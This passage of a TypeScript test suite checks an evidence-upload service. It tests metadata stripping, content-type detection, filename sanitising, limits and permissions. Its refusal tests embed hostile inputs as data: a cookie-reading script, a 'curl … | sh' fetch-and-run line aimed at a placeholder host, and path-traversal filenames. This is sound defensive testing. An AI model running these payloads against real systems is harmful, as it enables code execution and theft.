/*
 * Sends evidence files to the complaint document routes and checks what is served, listed and
 * kept. Helpers at the top build photos, PNGs and PDFs with planted metadata, multipart encodes
 * one as a form, and upload, documentsOf and download pass it through the app in process. Refusal
 * tests compare counts of rows and names of files before and after, so a leftover fails them too.
 * Further suites cover per-complaint limits with lowered settings and slow senders, which need
 * real sockets because injected requests arrive whole.
 */
import assert from 'node:assert/strict';
import { createHash, randomBytes } from 'node:crypto';
import { mkdtemp, readdir, readFile, rm, stat, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { after, before, describe, test } from 'node:test';
import { crc32 } from 'node:zlib';
import type { FastifyInstance } from 'fastify';
import { PDFDocument, PDFName } from 'pdf-lib';
import sharp from 'sharp';
import { openDatabase } from '../src/db/database';
import { auditTimelines } from '../src/services/audit-service';
import { evidenceStoreFor } from '../src/services/evidence-store';
import { createChainKey } from '../src/services/timeline-chain';
import { runServerCommand } from './support/child-server';
import { databaseTargets, type TestDatabase } from './support/databases';
import { addStaff, fileComplaint, type SignedIn, signUp } from './support/fixtures';
import { call } from './support/http';
import { openSocket } from './support/raw-http';
import { TEST_AUDIT_KEY, testApp } from './support/test-app';

const MIB = 1024 * 1024;
/** 48 × 32, HEVC, with an EXIF block naming a camera and a place: see fixtures/README.md. */
const HEIC_PHOTO = join(import.meta.dirname, 'fixtures', 'photo.heic');
const OTHER_OFFICE = '01J58E3NN8KRGAJRQQRKJN5B00';

// ---- files made here, each carrying what must not survive ----

/** A TIFF/EXIF block: IFD0 (camera make, orientation), a GPS IFD, and IFD1 with a thumbnail. */
function exifBlock(thumbnail: Buffer): Buffer {
  // One directory row. The count is in units of the type, not bytes: three rationals count 3 but
  // take 24 bytes. The value is kept as raw bytes, and writeIfd decides whether it fits into the
  // row.
  type Entry = [tag: number, type: number, count: number, value: Buffer];
  const ascii = (s: string) => Buffer.from(`${s}\0`, 'latin1');
  // The number takes two bytes but the buffer has four, because a row's value slot is four bytes
  // wide. In little-endian order the number comes first and zeros fill the rest.
  const short = (n: number) => {
    const b = Buffer.alloc(4);
    b.writeUInt16LE(n);
    return b;
  };
  const long = (n: number) => {
    const b = Buffer.alloc(4);
    b.writeUInt32LE(n);
    return b;
  };
  // Takes numerators and denominators in turn, so 1234, 100 stands for 12.34.
  const rationals = (...pairs: number[]) => {
    const b = Buffer.alloc(pairs.length * 4);
    pairs.forEach((n, i) => {
      b.writeUInt32LE(n, i * 4);
    });
    return b;
  };
  // Laid out as: header, IFD0, GPS IFD, IFD1, then the data areas in the same order.
  const ifd0: Entry[] = [
    [0x010f, 2, 9, ascii('AcmeCam')], // Make (padded below)
    [0x0112, 3, 1, short(6)], // Orientation: rotate 90° clockwise to view
    [0x8825, 4, 1, long(0)], // GPS IFD pointer, filled in below
  ];
  // The values read as 6° 27′ 12.34″ N and 3° 23′ 56.78″ E, each as degrees, minutes and seconds,
  // with the hemisphere letter in a row of its own.
  const gps: Entry[] = [
    [0x0001, 2, 2, ascii('N')],
    [0x0002, 5, 3, rationals(6, 1, 27, 1, 1234, 100)],
    [0x0003, 2, 2, ascii('E')],
    [0x0004, 5, 3, rationals(3, 1, 23, 1, 5678, 100)],
  ];
  const ifd1: Entry[] = [
    [0x0103, 3, 1, short(6)], // JPEG compression
    [0x0201, 4, 1, long(0)], // thumbnail offset, filled in below
    [0x0202, 4, 1, long(thumbnail.length)],
  ];
  // A directory is a two-byte count, twelve bytes for each row and a four-byte link to the next
  // directory: three rows take 2 + 36 + 4 = 42 bytes.
  const ifdSize = (entries: Entry[]) => 2 + entries.length * 12 + 4;
  // Counts only values too long for their row, each rounded up to an even length. The threshold
  // and the rounding must match those in writeIfd, or the thumbnail offset would not meet the end
  // of the data.
  const dataSize = (entries: Entry[]) =>
    entries.reduce((sum, [, , , v]) => sum + (v.length > 4 ? v.length + (v.length % 2) : 0), 0);
  // With three, four and three rows, the directories start at 8, 50 and 104 and the data at 146.
  // The long values take 8 bytes for the camera name and 48 for the coordinates, which puts the
  // thumbnail at 202.
  const ifd0At = 8;
  const gpsAt = ifd0At + ifdSize(ifd0);
  const ifd1At = gpsAt + ifdSize(gps);
  let dataAt = ifd1At + ifdSize(ifd1);
  const thumbAt = dataAt + dataSize(ifd0) + dataSize(gps) + dataSize(ifd1);
  // The two pointers can be filled in only now that the positions are known. Each replaces a
  // four-byte placeholder, so the sizes computed above stay valid.
  (ifd0[2] as Entry)[3] = long(gpsAt);
  (ifd1[1] as Entry)[3] = long(thumbAt);
  const out = Buffer.alloc(thumbAt + thumbnail.length);
  // "II" marks little-endian order, and "*" followed by a zero byte is the number 42 that
  // identifies a TIFF.
  out.write('II*\0', 0, 'latin1');
  out.writeUInt32LE(ifd0At, 4);
  // Besides writing at the given position, this moves the shared dataAt forward, so the calls
  // below have to follow the order of the layout.
  const writeIfd = (at: number, entries: Entry[], next: number) => {
    out.writeUInt16LE(entries.length, at);
    entries.forEach(([tag, type, count, value], i) => {
      const e = at + 2 + i * 12;
      out.writeUInt16LE(tag, e);
      out.writeUInt16LE(type, e + 2);
      out.writeUInt32LE(count, e + 4);
      // Up to four bytes go straight into the row. A longer value goes to the data area, and the
      // row holds its offset instead.
      if (value.length <= 4) value.copy(out, e + 8);
      else {
        out.writeUInt32LE(dataAt, e + 8);
        value.copy(out, dataAt);
        dataAt += value.length + (value.length % 2);
      }
    });
    out.writeUInt32LE(next, at + 2 + entries.length * 12);
  };
  // The first directory links to the thumbnail's one. The GPS directory is reached through the
  // pointer row instead, so it ends its own chain with 0.
  writeIfd(ifd0At, ifd0, ifd1At);
  writeIfd(gpsAt, gps, 0);
  writeIfd(ifd1At, ifd1, 0);
  thumbnail.copy(out, thumbAt);
  return out;
}

/** The APP1 segment inserted straight after the JPEG's start-of-image marker. */
function withExifSegment(jpeg: Buffer, exif: Buffer): Buffer {
  const payload = Buffer.concat([Buffer.from('Exif\0\0', 'latin1'), exif]);
  const header = Buffer.alloc(4);
  header.writeUInt16BE(0xffe1, 0);
  // The length field counts its own two bytes but not the marker. It is 16 bits wide, so the EXIF
  // block with its thumbnail must stay below 64 KB. JPEG headers are big-endian, unlike the block
  // inside.
  header.writeUInt16BE(payload.length + 2, 2);
  return Buffer.concat([jpeg.subarray(0, 2), header, payload, jpeg.subarray(2)]);
}

/**
 * Plants four things to be removed: a colour profile, an XMP packet, the EXIF block with its
 * coordinates, and the block's own small JPEG. The block is spliced in last, into the finished
 * JPEG, so the encoder cannot rewrite it.
 */
async function photoWithGps(): Promise<Buffer> {
  const thumbnail = await sharp({
    create: { width: 16, height: 8, channels: 3, background: 'blue' },
  })
    .jpeg()
    .toBuffer();
  // 64 × 32 as stored; its orientation says it is viewed 32 × 64.
  const plain = await sharp({ create: { width: 64, height: 32, channels: 3, background: 'red' } })
    .withIccProfile('p3')
    .withXmp('<x:xmpmeta xmlns:x="adobe:ns:meta/"><rdf:RDF/></x:xmpmeta>')
    .jpeg()
    .toBuffer();
  return withExifSegment(plain, exifBlock(thumbnail));
}

/**
 * The length covers the data alone, while the checksum covers the type and the data. A wrong
 * checksum could get the whole picture rejected, and the removal of text would then go untested.
 */
function pngChunk(type: string, data: Buffer): Buffer {
  const length = Buffer.alloc(4);
  length.writeUInt32BE(data.length);
  const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(crc32(body));
  return Buffer.concat([length, body, crc]);
}

/** Text chunks inserted after IHDR: an author and a place, as some phones and editors write. */
async function pngWithText(): Promise<Buffer> {
  const png = await sharp({ create: { width: 20, height: 10, channels: 4, background: 'green' } })
    .png()
    .toBuffer();
  // Signature 8, then the header chunk: length 4, type 4, data 13, checksum 4, so 33. The header
  // chunk must stay first in a PNG, which is why the text goes in after it.
  const ihdrEnd = 8 + 4 + 4 + 13 + 4;
  // In the iTXt chunk the five zero bytes end the keyword, mark the text as uncompressed with
  // method 0, and leave the language and the translated keyword empty.
  return Buffer.concat([
    png.subarray(0, ihdrEnd),
    pngChunk('tEXt', Buffer.from('Author\0Ada Reporter', 'latin1')),
    pngChunk('iTXt', Buffer.from('Location\0\0\0\0\0Market Road 6.4N 3.3E', 'utf8')),
    png.subarray(ihdrEnd),
  ]);
}

/**
 * Starts past the 8-byte signature and steps over length, type and checksum (12 bytes) plus the
 * data: the 13-byte header chunk leads from 8 to 33.
 */
function pngChunkTypes(png: Buffer): string[] {
  const types: string[] = [];
  for (let at = 8; at < png.length; ) {
    const length = png.readUInt32BE(at);
    types.push(png.toString('latin1', at + 4, at + 8));
    at += 12 + length;
  }
  return types;
}

/** The APPn / COM markers of a JPEG, up to the first scan. */
function jpegMetadataMarkers(jpeg: Buffer): number[] {
  const markers: number[] = [];
  // Starts after the two-byte start marker. A segment's length includes its own field but not the
  // marker, so each step is 2 plus that length.
  for (let at = 2; at < jpeg.length; ) {
    const marker = jpeg.readUInt16BE(at);
    // Compressed image data follows the scan header without any length to step by, so the walk
    // must end here.
    if (marker === 0xffda) break;
    if ((marker >= 0xffe0 && marker <= 0xffef) || marker === 0xfffe) markers.push(marker);
    at += 2 + jpeg.readUInt16BE(at + 2);
  }
  return markers;
}

const XMP_PACKET =
  '<?xpacket begin="" id="W5M0MpCehiHzreSzNTczkc9d"?><x:xmpmeta xmlns:x="adobe:ns:meta/"><dc:creator>Ada Reporter</dc:creator></x:xmpmeta><?xpacket end="w"?>';

/**
 * The author is written twice, in the document's info fields and in an XMP stream attached to the
 * catalog. Clearing just one of them would leave the name in the file.
 */
async function pdfWithAuthor(): Promise<Buffer> {
  const doc = await PDFDocument.create();
  doc.addPage([200, 200]).drawText('Detention order', { x: 20, y: 100, size: 12 });
  doc.setAuthor('Ada Reporter');
  doc.setTitle('Detention order no. 7');
  doc.setCreator('ScanApp on Ada phone');
  const xmp = doc.context.stream(XMP_PACKET, { Type: 'Metadata', Subtype: 'XML' });
  doc.catalog.set(PDFName.of('Metadata'), doc.context.register(xmp));
  // Without object streams the objects are written one by one instead of being packed together
  // into compressed streams.
  return Buffer.from(await doc.save({ useObjectStreams: false }));
}

// ---- requests ----

interface Part {
  /**
   * The one required member. For the others multipart falls back to the field "file", the name
   * "evidence", the type application/octet-stream and no description at all.
   */
  readonly bytes: Buffer;
  readonly filename?: string;
  readonly type?: string;
  readonly field?: string;
  readonly description?: string;
}

async function multipart(part: Part): Promise<{ body: Buffer; contentType: string }> {
  const form = new FormData();
  form.append(
    part.field ?? 'file',
    new Blob([part.bytes], { type: part.type ?? 'application/octet-stream' }),
    part.filename ?? 'evidence',
  );
  // Form parts keep the order in which they are appended, so the server meets the file before its
  // description.
  if (part.description !== undefined) form.append('description', part.description);
  // Wrapping the form in a Request makes the platform encode it. The content type has to travel
  // with the body, because it names the boundary between the parts.
  const request = new Request('http://localhost/', { method: 'POST', body: form });
  return {
    body: Buffer.from(await request.arrayBuffer()),
    contentType: request.headers.get('content-type') ?? '',
  };
}

/**
 * Leaving out the user sends no authorization header at all. Both the message and the id fall back
 * to an empty string, so the same result shape serves accepted and refused uploads.
 */
async function upload(
  app: FastifyInstance,
  who: SignedIn | undefined,
  complaintId: string,
  part: Part,
  headers: Record<string, string> = {},
) {
  const { body, contentType } = await multipart(part);
  const reply = await app.inject({
    method: 'POST',
    url: `/complaints/${complaintId}/documents`,
    headers: {
      'content-type': contentType,
      ...(who === undefined ? {} : { authorization: `Bearer ${who.token}` }),
      ...headers,
    },
    payload: body,
  });
  return {
    status: reply.statusCode,
    headers: reply.headers,
    message: String(reply.json<{ message?: unknown }>().message ?? ''),
    id: String(reply.json<{ data?: { id?: unknown } }>().data?.id ?? ''),
  };
}

interface ListedDocument {
  uploadedBy: string;
  name: string;
  description: string;
  url: string;
  type: string;
}

async function documentsOf(app: FastifyInstance, who: SignedIn, complaintId: string) {
  const reply = await call(app, 'GET', `/complaints/getComplaintDetails/${complaintId}`, {
    token: who.token,
  });
  // Checked here so that a failed request is not mistaken by callers for a complaint without
  // documents.
  assert.equal(reply.status, 200, reply.body);
  return (reply.plain().data as { supportingDocuments: ListedDocument[] }).supportingDocuments;
}

/**
 * Hands back the raw reply without checking the status, since callers look at headers, bytes and
 * refusals alike.
 */
async function download(app: FastifyInstance, who: SignedIn | undefined, url: string) {
  return app.inject({
    method: 'GET',
    url,
    headers: who === undefined ? {} : { authorization: `Bearer ${who.token}` },
  });
}

const sha256 = (bytes: Buffer) => createHash('sha256').update(bytes).digest('hex');

for (const target of databaseTargets()) {
  describe(`evidence (${target.name})`, () => {
    let database: TestDatabase;
    let uploadDir: string;
    let app: FastifyInstance;
    let owner: SignedIn;

    before(async () => {
      database = await target.create();
      // The uploads folder sits one level inside the temporary one and does not exist yet, so the
      // app creates it and sets its permissions. The outer folder later also takes the export, and
      // one removal clears both.
      uploadDir = join(await mkdtemp(join(tmpdir(), 'evidence-test-')), 'uploads');
      app = await testApp(database.url, { uploadDir });
      owner = await signUp(app);
    });
    after(async () => {
      // The app goes first, as it still uses the database and the folder removed after it.
      await app.close();
      await database.drop();
      await rm(join(uploadDir, '..'), { recursive: true, force: true });
    });

    /** What is kept of evidence anywhere: rows, stored parts and files (incoming included). */
    async function storedEverywhere() {
      const handle = await openDatabase(database.url);
      try {
        const documents = await handle.db.selectFrom('documents').select('id').execute();
        const parts = await handle.db.selectFrom('document_contents').select('part').execute();
        // The "incoming" folder is always there, so its own name is left out and its contents are
        // listed instead. The result covers the whole suite's database, hence callers compare two
        // snapshots and do not expect zero.
        const files = [
          ...(await readdir(uploadDir)).filter((f) => f !== 'incoming'),
          ...(await readdir(join(uploadDir, 'incoming'))),
        ];
        return { documents: documents.length, parts: parts.length, files };
      } finally {
        await handle.close();
      }
    }

    test('what identifies or locates the sender is gone from every accepted kind', async () => {
      const complaintId = await fileComplaint(app, owner);
      const heic = await readFile(HEIC_PHOTO);
      // Without this check, a fixture that had lost its metadata would pass the test while proving
      // nothing.
      assert.ok(heic.includes(Buffer.from('AcmeCam')), 'the fixture carries what must go');
      const cases: readonly {
        readonly part: Part;
        readonly type: string;
        readonly check: (stored: Buffer) => Promise<void>;
      }[] = [
        {
          part: { bytes: await photoWithGps(), filename: 'IMG_0042.jpg', type: 'image/jpeg' },
          type: 'image/jpeg',
          async check(stored) {
            const meta = await sharp(stored).metadata();
            // The stored pixels were 64 × 32 with a tag asking for a quarter turn. Since the tag
            // goes too, the turn has to be applied to the pixels, giving 32 × 64.
            assert.deepEqual([meta.width, meta.height], [32, 64], 'turned upright');
            assert.equal(meta.exif, undefined);
            assert.equal(meta.xmp, undefined);
            assert.equal(meta.icc, undefined);
            assert.equal(meta.orientation, undefined);
            assert.deepEqual(jpegMetadataMarkers(stored), [], 'no APPn or comment segment');
            for (const text of ['AcmeCam', 'Exif', 'GPS']) {
              assert.equal(stored.includes(Buffer.from(text, 'latin1')), false, text);
            }
            // The embedded thumbnail was a JPEG of its own: one start-of-image marker remains.
            assert.equal(stored.indexOf(Buffer.from([0xff, 0xd8, 0xff]), 1), -1);
          },
        },
        {
          part: { bytes: heic, filename: 'IMG_0007.HEIC', type: 'image/heic' },
          type: 'image/jpeg',
          async check(stored) {
            const meta = await sharp(stored).metadata();
            assert.deepEqual([meta.format, meta.width, meta.height], ['jpeg', 48, 32]);
            assert.deepEqual([meta.exif, meta.xmp, meta.icc], [undefined, undefined, undefined]);
            assert.deepEqual(jpegMetadataMarkers(stored), [], 'no APPn or comment segment');
            for (const text of ['AcmeCam', 'Pocket 7', 'Exif']) {
              assert.equal(stored.includes(Buffer.from(text, 'latin1')), false, text);
            }
            // Its pixels came through: the fixture's top-left is dark blue, its right edge red.
            const { data, info } = await sharp(stored).raw().toBuffer({ resolveWithObject: true });
            // Raw pixels lie row by row with three bytes each, so on a picture 48 wide the point
            // (46, 1) starts at (48 + 46) × 3 = 282.
            const at = (x: number, y: number) =>
              [...data.subarray((y * info.width + x) * 3)].slice(0, 3);
            // JPEG is lossy, so the colours are checked against bounds, not exact values. A
            // missing pixel falls back to a number that fails.
            assert.ok((at(1, 1)[2] ?? 0) > 100 && (at(1, 1)[0] ?? 255) < 40, String(at(1, 1)));
            assert.ok((at(46, 1)[0] ?? 0) > 180, String(at(46, 1)));
          },
        },
        {
          part: { bytes: await pngWithText(), filename: 'screenshot.png', type: 'image/png' },
          type: 'image/png',
          async check(stored) {
            assert.deepEqual(
              // pHYs (pixel density) is all libvips writes beside the image itself.
              pngChunkTypes(stored).filter((t) => !['IHDR', 'IDAT', 'IEND', 'pHYs'].includes(t)),
              [],
            );
            assert.equal(stored.includes(Buffer.from('Ada Reporter')), false);
          },
        },
        {
          part: { bytes: await pdfWithAuthor(), filename: 'order.pdf', type: 'application/pdf' },
          type: 'application/pdf',
          async check(stored) {
            // By default pdf-lib writes fields of its own into the info dictionary on loading, a
            // creator among them if none is set, and the checks below would then see those.
            const doc = await PDFDocument.load(stored, { updateMetadata: false });
            assert.equal(doc.getPageCount(), 1);
            assert.equal(doc.getAuthor(), undefined);
            assert.equal(doc.getTitle(), undefined);
            assert.equal(doc.getCreator(), undefined);
            assert.equal(doc.catalog.get(PDFName.of('Metadata')), undefined);
            for (const text of ['Ada Reporter', 'xmpmeta', 'ScanApp']) {
              assert.equal(stored.includes(Buffer.from(text)), false, text);
            }
          },
        },
      ];
      for (const { part, type, check } of cases) {
        const sent = await upload(app, owner, complaintId, { ...part, description: 'From me' });
        assert.equal(sent.status, 200, sent.message);
        const listed = (await documentsOf(app, owner, complaintId)).find((d) =>
          d.url.endsWith(`/${sent.id}`),
        );
        // The strict comparison also rules out extra fields in the listing. The name stays as sent
        // even when the type changes: the .HEIC photo is listed as image/jpeg.
        assert.deepEqual(listed, {
          uploadedBy: 'Chiamaka Obi',
          name: part.filename,
          description: 'From me',
          url: `/complaints/${complaintId}/documents/${sent.id}`,
          type,
        });
        const got = await download(app, owner, listed.url);
        assert.equal(got.statusCode, 200);
        assert.equal(got.headers['content-type'], type);
        await check(got.rawPayload);
      }
    });

    test('photos are bounded to 4096 px on the long side and WebP stays WebP', async () => {
      const complaintId = await fileComplaint(app, owner);
      const wide = await sharp({
        create: { width: 5000, height: 100, channels: 3, background: 'gray' },
      })
        .webp()
        .toBuffer();
      // No type is declared, so the part goes out as application/octet-stream, and the listed
      // image/webp must come from the bytes.
      const sent = await upload(app, owner, complaintId, { bytes: wide, filename: 'wide.webp' });
      assert.equal(sent.status, 200, sent.message);
      const [listed] = await documentsOf(app, owner, complaintId);
      assert.equal(listed?.type, 'image/webp');
      const meta = await sharp((await download(app, owner, listed.url)).rawPayload).metadata();
      // The height follows the width: 100 × 4096 / 5000 = 81.92, rounded to 82.
      assert.deepEqual([meta.format, meta.width, meta.height], ['webp', 4096, 82]);
    });

    test('the type comes from the bytes: anything else is refused with 415 and nothing kept', async () => {
      const complaintId = await fileComplaint(app, owner);
      const before = await storedEverywhere();
      const heicHeader = Buffer.concat([
        Buffer.from('00000018667479706865696300000000686569636d696631', 'hex'),
        Buffer.alloc(400, 7),
      ]);
      // The patterns tell the refusals apart: the HTML and the script get the list of accepted
      // kinds, the ZIP is named by its detected type, and the broken PDF and JPEG are recognised
      // but fail on reading.
      const cases: readonly [string, Part, RegExp][] = [
        [
          'HTML named photo.jpg',
          {
            bytes: Buffer.from('<!doctype html><script>alert(document.cookie)</script>'),
            filename: 'photo.jpg',
            type: 'image/jpeg',
          },
          /JPEG, PNG, WebP, HEIC\/HEIF or PDF/,
        ],
        [
          'a script declared image/png',
          {
            bytes: Buffer.from('#!/bin/sh\ncurl http://example.invalid | sh\n'),
            filename: 'chart.png',
            type: 'image/png',
          },
          /JPEG, PNG, WebP, HEIC\/HEIF or PDF/,
        ],
        [
          'a ZIP',
          {
            bytes: Buffer.concat([Buffer.from('504b0304', 'hex'), Buffer.alloc(100)]),
            filename: 'scan.pdf',
          },
          /this file is application\/zip/,
        ],
        [
          'a PDF that cannot be parsed',
          { bytes: Buffer.from('%PDF-1.7\n1 0 obj << /Type /Catalog'), filename: 'order.pdf' },
          /PDF could not be read/,
        ],
        [
          'a JPEG cut short after its header',
          { bytes: (await photoWithGps()).subarray(0, 900), filename: 'cut.jpg' },
          /image could not be read/,
        ],
        ['a HEIC this server cannot decode', { bytes: heicHeader, filename: 'IMG.HEIC' }, /HEIC/],
      ];
      for (const [name, part, message] of cases) {
        const sent = await upload(app, owner, complaintId, part);
        assert.equal(sent.status, 415, name);
        assert.match(sent.message, message, name);
      }
      assert.deepEqual(await documentsOf(app, owner, complaintId), []);
      // An empty listing alone would not show a file left behind in the upload folder or a stored
      // part without its document row.
      assert.deepEqual(await storedEverywhere(), before);
    });

    test('bad forms are refused with a clear 400 and nothing kept', async () => {
      const complaintId = await fileComplaint(app, owner);
      const before = await storedEverywhere();
      const png = await pngWithText();
      const cases: readonly [string, Part | { json: true }, RegExp][] = [
        ['description over 500 characters', { bytes: png, description: 'é'.repeat(501) }, /500/],
        ['file in another field', { bytes: png, field: 'photo' }, /field "file"/],
        ['JSON instead of a form', { json: true }, /multipart\/form-data/],
      ];
      for (const [name, part, message] of cases) {
        // The helper upload can send nothing but a form, so the JSON case calls the route directly
        // and is brought to the same two fields.
        const sent =
          'json' in part
            ? await call(app, 'POST', `/complaints/${complaintId}/documents`, {
                token: owner.token,
                body: { file: 'x' },
              }).then((r) => ({ status: r.status, message: String(r.plain().message) }))
            : await upload(app, owner, complaintId, part);
        // A body that is no form at all is turned away for its media type with 415; a form with
        // unusable contents gets 400.
        assert.equal(sent.status, 'json' in part ? 415 : 400, name);
        assert.match(sent.message, message, name);
      }
      assert.deepEqual(await storedEverywhere(), before);
    });

    test('names lose path parts and control characters; downloads are attachments', async () => {
      const complaintId = await fileComplaint(app, owner);
      const png = await pngWithText();
      const cases: readonly [sent: string, listed: string, saved: RegExp][] = [
        ['..\\..\\Windows\\evil.png', 'evil.png', /filename="evil\.png"/],
        ['/etc/passwd', 'passwd', /filename="passwd\.png"/],
        ['bad\u0007\u001b[2Jname.png', 'bad[2Jname.png', /filename="bad\[2Jname\.png"/],
        ['invoice\u202Egnp.exe', 'invoicegnp.exe', /filename="invoicegnp\.png"/],
        [
          'fotó 1.png',
          'fotó 1.png',
          /filename="fot_ 1\.png"; filename\*=UTF-8''fot%C3%B3%201\.png$/,
        ],
      ];
      for (const [sent, listed, saved] of cases) {
        const answer = await upload(app, owner, complaintId, { bytes: png, filename: sent });
        assert.equal(answer.status, 200, answer.message);
        const url = `/complaints/${complaintId}/documents/${answer.id}`;
        const document = (await documentsOf(app, owner, complaintId)).find((d) => d.url === url);
        assert.equal(document?.name, listed, JSON.stringify(sent));
        const got = await download(app, owner, url);
        assert.match(String(got.headers['content-disposition']), /^attachment; /);
        assert.match(String(got.headers['content-disposition']), saved);
        // Together with the attachment header, these keep a browser from guessing another type,
        // run the content without privileges if it is opened after all, and keep copies out of
        // caches.
        assert.equal(got.headers['x-content-type-options'], 'nosniff');
        assert.equal(got.headers['content-security-policy'], 'sandbox');
        assert.equal(got.headers['cache-control'], 'private, no-store');
      }
    });

    test('past 20 MB a file is refused with 413 and nothing is kept', async () => {
      const complaintId = await fileComplaint(app, owner);
      const before = await storedEverywhere();
      // The text begins as a valid PNG and the zeros come after it, so the type cannot be what
      // gets it refused.
      const big = Buffer.concat([await pngWithText(), Buffer.alloc(21 * MIB)]);
      const sent = await upload(app, owner, complaintId, { bytes: big, filename: 'big.png' });
      assert.equal(sent.status, 413);
      assert.match(sent.message, /at most 20 MB/);
      assert.deepEqual(await documentsOf(app, owner, complaintId), []);
      assert.deepEqual(await storedEverywhere(), before);
    });

    test('the 11th file of a complaint is refused with 413', async () => {
      const complaintId = await fileComplaint(app, owner);
      const png = await pngWithText();
      // The limit is inclusive: ten uploads of the very same picture succeed, so equal files are
      // not merged and each one counts.
      for (let i = 1; i <= 10; i++) {
        const sent = await upload(app, owner, complaintId, { bytes: png, filename: `${i}.png` });
        assert.equal(sent.status, 200, `file ${i}: ${sent.message}`);
      }
      const eleventh = await upload(app, owner, complaintId, { bytes: png, filename: '11.png' });
      assert.equal(eleventh.status, 413);
      assert.match(eleventh.message, /at most 10 files/);
      assert.equal((await documentsOf(app, owner, complaintId)).length, 10);
      // Another complaint of the same person has its own ten.
      const other = await fileComplaint(app, owner);
      assert.equal((await upload(app, owner, other, { bytes: png })).status, 200);
    });

    test('a retry with the same key stores one document; another file under it is 422', async () => {
      const complaintId = await fileComplaint(app, owner);
      const png = await pngWithText();
      const key = { 'idempotency-key': 'evidence-retry-1' };
      const first = await upload(app, owner, complaintId, { bytes: png, filename: 'a.png' }, key);
      // Every call encodes a new form with a boundary of its own, so the two request bodies differ
      // although the file is the same. The server has to recognise the retry by its contents, not
      // by the raw body.
      const again = await upload(app, owner, complaintId, { bytes: png, filename: 'a.png' }, key);
      assert.equal(first.status, 200, first.message);
      assert.equal(again.status, 200, again.message);
      assert.equal(again.id, first.id);
      assert.equal(again.headers['idempotent-replayed'], 'true');
      const pdf = await pdfWithAuthor();
      // A reused key with other contents is an error, neither a replay nor a new upload; the count
      // of one at the end confirms that nothing was added.
      const changed = await upload(app, owner, complaintId, { bytes: pdf, filename: 'a.pdf' }, key);
      assert.equal(changed.status, 422);
      // The same key on another complaint is another upload.
      const elsewhere = await fileComplaint(app, owner);
      const there = await upload(app, owner, elsewhere, { bytes: png, filename: 'a.png' }, key);
      assert.equal(there.status, 200);
      assert.notEqual(there.id, first.id);
      assert.equal((await documentsOf(app, owner, complaintId)).length, 1);
      assert.equal((await documentsOf(app, owner, elsewhere)).length, 1);
    });

    test("the complainant's own upload is in the timeline but not in their updates", async () => {
      const complaintId = await fileComplaint(app, owner);
      const before = await call(app, 'GET', `/complainants/getUpdates/${owner.id}`, {
        token: owner.token,
      });
      const sent = await upload(app, owner, complaintId, {
        bytes: await pngWithText(),
        filename: 'wound.png',
      });
      assert.equal(sent.status, 200);
      const details = await call(app, 'GET', `/complaints/getComplaintDetails/${complaintId}`, {
        token: owner.token,
      });
      const histories = (details.plain().data as { histories: { action: string; actor: string }[] })
        .histories;
      // Spreading the actual entry into the expected one leaves just action and actor to be
      // compared, whatever else it holds. With no history at all, undefined is compared with an
      // object and fails.
      assert.deepEqual(histories.at(-1), {
        ...histories.at(-1),
        action: 'Evidence added: wound.png',
        actor: 'Complainant',
      });
      const afterwards = await call(app, 'GET', `/complainants/getUpdates/${owner.id}`, {
        token: owner.token,
      });
      // The same list as before the upload, so one's own action brings no update.
      assert.deepEqual(afterwards.plain().data, before.plain().data);
    });

    test('who may upload, download and list', async () => {
      const complaintId = await fileComplaint(app, owner);
      const other = await signUp(app);
      const staff = await addStaff(app, database.url);
      const outsider = await addStaff(app, database.url, { officeId: OTHER_OFFICE });
      const png = await pngWithText();
      const first = await upload(app, owner, complaintId, { bytes: png });
      assert.equal(first.status, 200);
      const url = `/complaints/${complaintId}/documents/${first.id}`;
      // The owner's row comes last and is the one upload here that succeeds, which is why two
      // documents are expected afterwards. Another complainant and staff of another office get 404
      // for the document, the same answer as for one that does not exist.
      const rows: readonly [string, SignedIn | undefined, number, number, number][] = [
        // who, upload, download, staff list
        ['none', undefined, 401, 401, 401],
        ['another complainant', other, 404, 404, 403],
        ['staff of another office', outsider, 404, 404, 404],
        ['staff of its office', staff, 403, 200, 200],
        ['own', owner, 200, 200, 403],
      ];
      for (const [who, user, uploadStatus, downloadStatus, listStatus] of rows) {
        assert.equal(
          (await upload(app, user, complaintId, { bytes: png })).status,
          uploadStatus,
          who,
        );
        const got = await download(app, user, url);
        assert.equal(got.statusCode, downloadStatus, who);
        if (downloadStatus === 200) assert.equal(got.headers['content-type'], 'image/png', who);
        const list = await call(app, 'GET', `/staff/complaints/${complaintId}/documents`, {
          token: user?.token,
        });
        assert.equal(list.status, listStatus, who);
      }
      // A document of one complaint is not found under another's address.
      const elsewhere = await fileComplaint(app, owner);
      // The document exists and belongs to the same person, so ownership alone is not enough: it
      // must also match the complaint in the address.
      const crossed = await download(app, owner, `/complaints/${elsewhere}/documents/${first.id}`);
      assert.equal(crossed.statusCode, 404);
      const listed = await call(app, 'GET', `/staff/complaints/${complaintId}/documents`, {
        token: staff.token,
      });
      const data = listed.plain().data as { id: string; sha256: string; size: number }[];
      assert.equal(data.length, 2);
      const bytes = (await download(app, staff, url)).rawPayload;
      // The listed hash and size describe the cleaned file as it is served, not the bytes that
      // were sent.
      assert.deepEqual(
        { sha256: data[0]?.sha256, size: data[0]?.size },
        { sha256: sha256(bytes), size: bytes.length },
      );
    });

    test('a connection dropped mid-upload leaves nothing stored or listed', async () => {
      const complaintId = await fileComplaint(app, owner);
      const before = await storedEverywhere();
      const address = await app.listen({ port: 0, host: '127.0.0.1' });
      // The announced length covers more than 4 MiB but just 2 MiB are sent, so the server is
      // still waiting for the rest when the connection goes.
      const { body, contentType } = await multipart({
        bytes: Buffer.concat([await pngWithText(), Buffer.alloc(4 * MIB, 1)]),
        filename: 'cut.png',
      });
      const socket = await openSocket(address);
      // A socket error without a listener would be thrown and end the test run.
      socket.on('error', () => {});
      socket.write(
        `POST /complaints/${complaintId}/documents HTTP/1.1\r\nHost: localhost\r\n` +
          `Authorization: Bearer ${owner.token}\r\nContent-Type: ${contentType}\r\n` +
          `Content-Length: ${body.length}\r\n\r\n`,
      );
      socket.write(body.subarray(0, 2 * MIB));
      // Once the server has started writing the upload to disk, the sender goes away.
      const incoming = join(uploadDir, 'incoming');
      // Server and test share one event loop, so each round has to yield, or the upload could
      // never progress.
      while ((await readdir(incoming)).length === 0) await new Promise((r) => setImmediate(r));
      socket.destroy();
      // The server notices the lost connection some time later; checking before its cleanup is
      // done would find the partial file.
      while ((await readdir(incoming)).length > 0) await new Promise((r) => setImmediate(r));
      assert.deepEqual(await documentsOf(app, owner, complaintId), []);
